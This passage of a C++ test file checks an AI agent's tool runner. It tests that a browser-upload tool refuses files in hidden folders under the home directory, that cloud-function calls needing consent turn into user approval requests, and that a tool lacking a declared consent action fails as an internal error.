                                   velmora::json::write_compact(Value { { "boxes", numbers } }).size() / 1024) } } },
         }) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(to_json(success(c.result)), c.expected);
    }
}

TEST_F(RunCall, UploadsAreCheckedAgainstTheHomeFolderBeforeAnythingIsSent)
{
    auto const home = std::filesystem::temp_directory_path() / fmt::format("agent-tools-upload-{}", ::getpid());
    std::filesystem::create_directories(home / ".secret");
    std::ofstream(home / "a.txt") << "a";
    std::ofstream(home / ".secret" / "b.txt") << "b";
    char const* previous = std::getenv("HOME");
    std::string const saved = previous ? previous : "";
    ::setenv("HOME", home.c_str(), 1);

    auto const allowed = (home / "a.txt").string();
    auto const hidden = (home / ".secret" / "b.txt").string();
    EXPECT_EQ(run("brevon_browser_upload", velmora::json::write_compact(Value { { "ref", "e1" }, { "files", { allowed, hidden } } }), true),
        velmora::json::write_compact(Value { { "status", "error" }, { "code", "usage" },
            { "text", fmt::format("brevon_browser_upload: cannot upload `{}`: in a hidden folder or a hidden file", hidden) } }));
    EXPECT_TRUE(sent().empty());
    EXPECT_EQ(approve("brevon_browser_upload", velmora::json::write_compact(Value { { "ref", "e1" }, { "files", { allowed } } })),
        R"j({"status":"ok","text":"ok"})j");
    auto const requests = acted("browser.set_input_files");
    ASSERT_EQ(requests.size(), 1u);
    EXPECT_EQ(requests[0].method, "browser.set_input_files");
    EXPECT_EQ(requests[0].params,
        velmora::json::write_compact(Value { { "ref", "e1" }, { "tab_id", "current" }, { "timeout_ms", 5000 }, { "files", { allowed } } }));

    if (previous)
        ::setenv("HOME", saved.c_str(), 1);
    else
        ::unsetenv("HOME");
    std::filesystem::remove_all(home);
}

// The function host checks consent inside the dispatch, from the consent the request carries;
// its refusal turns into a request for approval with the function's own effect, and the
// approved repeat goes through. The check may run on any thread: here it runs on another one
// than the call's, as a method that hands its work on would run it.
TEST_F(RunCall, ACloudFunctionThatNeedsConsentTurnsIntoAnApprovalRequest)
{
    using product_cli::consent::Effect;
    struct Case {
        std::string_view name;
        bool approved;
        std::string_view result;
    };
    answer_with([](std::string_view, Value const* params) -> std::expected<Value, testing::ControlError> {
        auto const name = (*params)["name"].get<std::string>();
        auto const effect = name == "read" ? Effect::Read : name == "sensitive" ? Effect::Sensitive : name == "write" ? Effect::Write : Effect::Unknown;
        std::expected<void, std::string> allowed;
        std::thread([&] {
            allowed = product_cli::consent::confirm(
                (*params)["app"].get<std::string>(), name, effect, product_cli::consent::agent_consent_token(*params));
        }).join();
        if (!allowed)
            return std::unexpected(testing::ControlError { .code = "permission", .message = allowed.error(), .data = {} });
        return Value { { "ran", name } };
    });
    std::vector<product_cli::consent::ConsentRequest> prompted;
    product_cli::consent::install_prompt([&](product_cli::consent::ConsentRequest const& request) {
        prompted.push_back(request);
        return false;
    });
    for (auto const& c : {
             Case { "read", false, R"j({"status":"ok","text":"{\"ran\":\"read\"}"})j" },
             Case { "write", false,
                 R"j({"status":"needs-approval","effect":"write","title":"Run a mini-app action","detail":"shop · write","action":{"id":"function.invoke","params":{"app":"shop","name":"write"},"values":{"app":"shop","name":"write"}}})j" },
             Case { "sensitive", false,
                 R"j({"status":"needs-approval","effect":"sensitive","title":"Run a mini-app action","detail":"shop · sensitive","action":{"id":"function.invoke","params":{"app":"shop","name":"sensitive"},"values":{"app":"shop","name":"sensitive"}}})j" },
             Case { "undeclared", false,
                 R"j({"status":"needs-approval","effect":"write","title":"Run a mini-app action","detail":"shop · undeclared","action":{"id":"function.invoke","params":{"app":"shop","name":"undeclared"},"values":{"app":"shop","name":"undeclared"}}})j" },
             Case { "write", true, R"j({"status":"ok","text":"{\"ran\":\"write\"}"})j" },
             Case { "sensitive", true, R"j({"status":"ok","text":"{\"ran\":\"sensitive\"}"})j" },
         }) {
        SCOPED_TRACE(std::string(c.name) + (c.approved ? " approved" : ""));
        EXPECT_EQ(run("brevon_function_invoke", fmt::format(R"j({{"app":"shop","name":"{}"}})j", c.name), c.approved), c.result);
    }
    EXPECT_TRUE(prompted.empty());
    product_cli::consent::reset_for_testing();
}

RunResult run_custom(Call const&) { return ControlCall { "function.invoke", Value { { "app", "shop" }, { "name", "write" } } }; }
Value custom_schema() { return Value::object(); }

// A record that could ask the user nothing is a fault of the catalogue, reported as such.
TEST_F(RunCall, AToolThatMustAskButDeclaresNoActionFailsAsInternal)
{
    answer_with([](std::string_view, Value const* params) -> std::expected<Value, testing::ControlError> {
        auto const token = params ? product_cli::consent::agent_consent_token(*params) : std::string_view();
        if (auto allowed = product_cli::consent::confirm("shop", "write", product_cli::consent::Effect::Write, token); !allowed)
            return std::unexpected(testing::ControlError { .code = "permission", .message = allowed.error(), .data = {} });
        return Value();
    });
    for (auto ask : { Ask::Write, Ask::Sensitive, Ask::Varies }) {
        SCOPED_TRACE(std::string(effect_word(ask)));
        BrevonTool const custom { .name = "brevon_custom", .description = "", .schema = custom_schema, .run = run_custom, .ask = ask };
        EXPECT_EQ(to_json(run_call(custom, Value::object(), std::nullopt, false, nullptr)),
            parsed(R"j({"status":"error","code":"internal","text":"brevon_custom declares no consent action"})j"));
    }
}

}
}
